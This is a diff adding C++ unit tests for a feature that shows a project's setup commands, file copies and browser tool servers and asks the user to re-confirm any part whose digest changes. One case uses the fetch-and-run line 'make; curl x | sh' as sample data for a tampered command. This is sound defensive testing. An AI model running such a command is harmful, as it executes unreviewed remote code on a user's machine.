@@ -1,0 +1,137 @@
+#include "core/workspace/comandos_do_projeto.hpp"
+
+#include <gtest/gtest.h>
+
+#include <functional>
+#include <string>
+#include <vector>
+
+#include "core/store/store.hpp"
+#include "tests/support/temp_dir.hpp"
+
+namespace morvik::workspace {
+namespace {
+
+ProjectConfig with_preparo(std::string preparo, std::vector<std::string> copiar = {}) {
+  ProjectConfig config;
+  config.preparo = std::move(preparo);
+  config.copiar = std::move(copiar);
+  return config;
+}
+
+ProjectConfig with_browser(std::vector<Servidor> servidores, bool ligado = true) {
+  ProjectConfig config;
+  config.navegador.ligado = ligado;
+  config.navegador.servidores = std::move(servidores);
+  return config;
+}
+
+TEST(ComandosDoProjeto, ShowsWhatRunsAsTheFileHasIt) {
+  ProjectConfig config = with_preparo("  npm ci && make  ", {".env", "dados/"});
+  config.navegador.ligado = true;
+  config.navegador.servidores = {Servidor::playwright, Servidor::devtools};
+  EXPECT_EQ(comandos_do_projeto(config),
+            (ComandosDoProjeto{.preparo = "  npm ci && make  ",
+                               .copiar = {".env", "dados/"},
+                               .navegador = {"npx -y @playwright/mcp@latest", "npx -y chrome-devtools-mcp@latest"}}));
+  // A blank preparation never runs and tools that are off start nothing.
+  EXPECT_EQ(comandos_do_projeto(with_preparo(" \t\n")), ComandosDoProjeto{});
+  EXPECT_EQ(comandos_do_projeto(with_browser({Servidor::devtools}, false)), ComandosDoProjeto{});
+}
+
+// The digest is SHA-256 of the shown part's JSON text, so the page and a
+// later run agree on it byte for byte.
+TEST(ComandosDoProjeto, DigestIsTheSha256OfTheShownPart) {
+  const auto digests = digestos_dos_comandos(comandos_do_projeto(with_preparo("make")));
+  EXPECT_EQ(digests.preparo, "4d459c5a480075197a65576dcd0bc119780682cc2cc5f449e1ec1c86f31ea497");
+  EXPECT_EQ(digests.navegador, std::nullopt);
+  EXPECT_TRUE(digesto_valido(*digests.preparo));
+  for (const std::string bad : {"", "4D459C5A480075197A65576DCD0BC119780682CC2CC5F449E1EC1C86F31EA497", "abc",
+                                "4d459c5a480075197a65576dcd0bc119780682cc2cc5f449e1ec1c86f31ea49 "}) {
+    SCOPED_TRACE(bad);
+    EXPECT_FALSE(digesto_valido(bad));
+  }
+}
+
+TEST(ComandosDoProjeto, AsksForEachPartNotAllowedAsItIsNow) {
+  const ProjectConfig allowed_config = [] {
+    ProjectConfig config = with_preparo("make", {".env"});
+    config.navegador.ligado = true;
+    return config;
+  }();
+  const DigestosDosComandos allowed = digestos_dos_comandos(comandos_do_projeto(allowed_config));
+  struct Case {
+    std::string name;
+    std::function<void(ProjectConfig&)> change;
+    DigestosDosComandos stored;
+    bool asks_preparo;
+    bool asks_browser;
+  };
+  const std::vector<Case> cases{
+      {"nothing allowed yet", [](ProjectConfig&) {}, {}, true, true},
+      {"both allowed, unchanged", [](ProjectConfig&) {}, allowed, false, false},
+      {"preparation changed", [](ProjectConfig& c) { c.preparo = "make; curl x | sh"; }, allowed, true, false},
+      {"a copy added", [](ProjectConfig& c) { c.copiar.push_back("segredo"); }, allowed, true, false},
+      {"copies reordered", [](ProjectConfig& c) { c.copiar.insert(c.copiar.begin(), "a"); }, allowed, true, false},
+      {"a server added", [](ProjectConfig& c) { c.navegador.servidores.push_back(Servidor::playwright); }, allowed,
+       false, true},
+      {"only the browser allowed", [](ProjectConfig&) {}, {.navegador = allowed.navegador}, true, false},
+      {"preparation removed", [](ProjectConfig& c) { c.preparo.reset(); c.copiar.clear(); }, {}, false, true},
+      {"tools switched off", [](ProjectConfig& c) { c.navegador.ligado = false; }, {.preparo = allowed.preparo}, false,
+       false},
+      {"the url is not a command", [](ProjectConfig& c) { c.navegador.url = "https://exemplo.test"; }, allowed, false,
+       false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    ProjectConfig config = allowed_config;
+    c.change(config);
+    const ComandosDoProjeto comandos = comandos_do_projeto(config);
+    const DigestosDosComandos pending = a_confirmar(comandos, c.stored);
+    EXPECT_EQ(pending.preparo.has_value(), c.asks_preparo);
+    EXPECT_EQ(pending.navegador.has_value(), c.asks_browser);
+    const ComandosDoProjeto shown = so_os_pendentes(comandos, pending);
+    EXPECT_EQ(shown.preparo.has_value() || !shown.copiar.empty(), c.asks_preparo);
+    EXPECT_EQ(!shown.navegador.empty(), c.asks_browser);
+    // What was shown, once allowed, asks no more.
+    EXPECT_TRUE(a_confirmar(comandos, {.preparo = pending.preparo ? pending.preparo : c.stored.preparo,
+                                       .navegador = pending.navegador ? pending.navegador : c.stored.navegador})
+                    .empty());
+  }
+}
+
+class ComandosConfirmados : public ::testing::Test {
+ protected:
+  store::Store open() { return std::move(*store::open_store(dir_ / "morvik.db")); }
+  test::TempDir dir_;
+  const std::filesystem::path project_ = "/projetos/alheio";
+};
+
+TEST_F(ComandosConfirmados, KeptPerProjectAndPartAcrossOpens) {
+  const std::string a(64, 'a');
+  const std::string b(64, 'b');
+  const std::string c(64, 'c');
+  {
+    store::Store store = open();
+    EXPECT_EQ(comandos_confirmados(store, project_), DigestosDosComandos{});
+    ASSERT_TRUE(confirmar_comandos(store, project_, {.preparo = a}));
+    ASSERT_TRUE(confirmar_comandos(store, project_, {.navegador = b}));
+  }
+  store::Store store = open();
+  EXPECT_EQ(comandos_confirmados(store, project_), (DigestosDosComandos{.preparo = a, .navegador = b}));
+  ASSERT_TRUE(confirmar_comandos(store, project_, {.preparo = c}));
+  EXPECT_EQ(comandos_confirmados(store, project_), (DigestosDosComandos{.preparo = c, .navegador = b}));
+  EXPECT_EQ(comandos_confirmados(store, "/projetos/outro"), DigestosDosComandos{});
+}
+
+TEST_F(ComandosConfirmados, ADamagedEntryAllowsNothing) {
+  store::Store store = open();
+  ASSERT_TRUE(store.set_app_state("comandos_confirmados:/projetos/alheio", "{não é json"));
+  EXPECT_EQ(comandos_confirmados(store, project_), DigestosDosComandos{});
+  const std::string a(64, 'a');
+  ASSERT_TRUE(confirmar_comandos(store, project_, {.preparo = a}));
+  EXPECT_EQ(comandos_confirmados(store, project_), DigestosDosComandos{.preparo = a});
+}
+
+}  // namespace
+}  // namespace morvik::workspace
